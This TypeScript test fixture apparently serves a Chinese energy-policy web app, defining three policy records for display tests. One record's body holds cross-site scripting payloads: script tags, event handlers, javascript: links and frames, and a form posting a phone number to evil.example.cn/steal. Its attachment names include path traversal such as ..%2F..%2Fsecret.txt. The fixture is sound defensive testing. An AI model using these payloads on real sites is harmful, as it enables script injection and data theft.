// Policy documents kept out of every list and reached by their `uni`: one whose body, source link
// and attachment names are hostile, one with an empty attachment list, one with a 2 MB attachment.

import type { Policy } from './policies';

/**
 * These ids are the only handles on the three policies, so each value is used both for its record
 * and, in the two plain ones, inside the link back to its page.
 */
export const HOSTILE_POLICY_UNI = 'ba5e0000000000000000000000000001';
export const NO_ATTACHMENT_POLICY_UNI = 'ba5e0000000000000000000000000002';
export const LARGE_ATTACHMENT_POLICY_UNI = 'ba5e0000000000000000000000000003';

/** 2 MB. */
export const LARGE_ATTACHMENT_BYTES = 2 * 1024 * 1024;
/**
 * 296 letters plus the four characters of ".pdf" make a name of exactly 300 characters.
 */
export const LONG_ATTACHMENT_NAME = `${'n'.repeat(296)}.pdf`;

/**
 * `i` starts at 0, so the fourteen cells are numbered 1 to 14. The table in the body below uses
 * the row twice.
 */
const wideRow = Array.from({ length: 14 }, (_, i) => `<td>第${i + 1}列 装机容量（万千瓦）</td>`).join('');

/**
 * Each piece that could run script writes its own word to `window.__pwned`, so a value found there
 * tells which element ran. The closing paragraph comes after everything else, which makes it a
 * sign that the whole body was shown.
 */
const HOSTILE_BODY =
  '<ucapcontent><p>各有关单位：本文件用于检验正文的显示。</p></ucapcontent>' +
  '<script>window.__pwned = "script"</script>' +
  '<p onclick="window.__pwned = \'click\'" onmouseover="window.__pwned = \'hover\'">点击这段文字不应运行任何脚本。</p>' +
  '<img src="x" onerror="window.__pwned = \'onerror\'">' +
  '<img src="javascript:window.__pwned=\'src\'" alt="脚本图片">' +
  '<img src="data:image/svg+xml;base64,PHN2Zy8+" alt="内嵌图片">' +
  '<p><a href="javascript:window.__pwned=\'link\'">脚本链接</a></p>' +
  '<p><a href="https://policy.example.cn/notice/1" target="_blank">外部链接</a></p>' +
  '<iframe src="javascript:window.__pwned=\'frame\'" title="框架"></iframe>' +
  '<form action="https://evil.example.cn/steal" method="post"><input name="phone" placeholder="请输入手机号"><button type="submit">提交表单</button></form>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background: rgba(255, 0, 0, 0.5)" data-overlay="1">遮罩层</div>' +
  `<table class="wide" border="1"><tr>${wideRow}</tr><tr>${wideRow}</tr></table>` +
  '<p>正文结束。</p>';

/**
 * The links are functions because the server's base address is known only when a request is
 * answered, not when this module loads.
 */
type SpecialLinks = { original: (base: string) => string; extra: (base: string) => string | null };

export interface SpecialPolicy extends Policy {
  links: SpecialLinks;
}

function special(
  id: number,
  uni: string,
  name: string,
  html: string,
  links: SpecialLinks,
  publishTime: number,
): SpecialPolicy {
  // `text` is the body with its tags cut out, so `<p>a</p>` gives "a"; what stands between two
  // tags stays, including the content of a script element. `attachments` is empty for all three,
  // since their files are named through `links.extra`.
  return {
    id,
    uni,
    name,
    type: 1,
    province: '江苏省',
    city: '南京市',
    level: '市级',
    department: '发展改革',
    originalName: '南京市发展和改革委员会',
    industries: ['光伏'],
    tags: '光伏,政策解读',
    classify: '政策文件',
    publishTime,
    declare: null,
    html,
    text: html.replace(/<[^>]*>/g, ''),
    attachments: [],
    links,
  };
}

/**
 * Filled by the first call and shared by later ones, so a caller that changed a record would
 * change it for everyone.
 */
let cache: SpecialPolicy[] | undefined;

export function specialPolicies(): readonly SpecialPolicy[] {
  // `Date.UTC` counts months from 0, so 5 is June. The second and third policies are one and two
  // days older, 86,400,000 ms being a day.
  const at = Date.UTC(2025, 5, 1);
  cache ??= [
    special(
      9001,
      HOSTILE_POLICY_UNI,
      '关于检验正文与附件安全显示的测试文件',
      HOSTILE_BODY,
      {
        original: () => "javascript:window.__pwned='original'",
        // One string carries several addresses with "@@@" between them. An encoded slash does not
        // split a path, so `..%2F..%2Fsecret.txt` stays one segment and decodes to the first name
        // in `specialAttachment`; the query and fragment after `名单.pdf` are no part of its name.
        extra: (base) =>
          [
            `${base}/files/..%2F..%2Fsecret.txt`,
            `${base}/files/a%5Cb.pdf`,
            `${base}/files/名单.pdf?token=1#x`,
            '',
            `${base}/files/${LONG_ATTACHMENT_NAME}`,
          ].join('@@@'),
      },
      at,
    ),
    special(
      9002,
      NO_ATTACHMENT_POLICY_UNI,
      '关于开展分布式光伏接入情况调查的通知',
      '<p>各有关单位：</p><p>请于月底前报送分布式光伏接入情况。</p>',
      { original: (base) => `${base}/pages/policy/${NO_ATTACHMENT_POLICY_UNI}`, extra: () => '' },
      at - 86_400_000,
    ),
    special(
      9003,
      LARGE_ATTACHMENT_POLICY_UNI,
      '关于印发新型储能项目管理规范的通知',
      '<p>各有关单位：</p><p>现将新型储能项目管理规范印发给你们，请认真贯彻执行。</p>',
      {
        original: (base) => `${base}/pages/policy/${LARGE_ATTACHMENT_POLICY_UNI}`,
        // The last part of this address must stay equal to the large file's case in
        // `specialAttachment`.
        extra: (base) => `${base}/files/policy-9003-large.pdf`,
      },
      at - 2 * 86_400_000,
    ),
  ];
  return cache;
}

/** The files the special policies link to, by the name the server is asked for (decoded). */
export function specialAttachment(name: string): { type: string; body: string | Uint8Array } | undefined {
  // Names are compared whole and after decoding, so `a%5Cb.pdf` has to arrive as a name with a
  // single backslash to match.
  switch (name) {
    case '../../secret.txt':
      return { type: 'text/plain; charset=utf-8', body: '这是附件正文，不是密钥。\n' };
    case 'a\\b.pdf':
    case '名单.pdf':
    case LONG_ATTACHMENT_NAME:
      return { type: 'application/pdf', body: new TextEncoder().encode('%PDF-1.4\n%%EOF\n') };
    case 'policy-9003-large.pdf': {
      const body = new Uint8Array(LARGE_ATTACHMENT_BYTES);
      body.set(new TextEncoder().encode('%PDF-1.4\n'));
      // The header written above takes bytes 0 to 8, so filling starts at 9. The values run from
      // 0x20 to 0x79, all printable ASCII, and are the same on every call.
      for (let i = 9; i < body.length; i++) body[i] = 0x20 + (i % 90);
      return { type: 'application/pdf', body };
    }
    default:
      return undefined;
  }
}
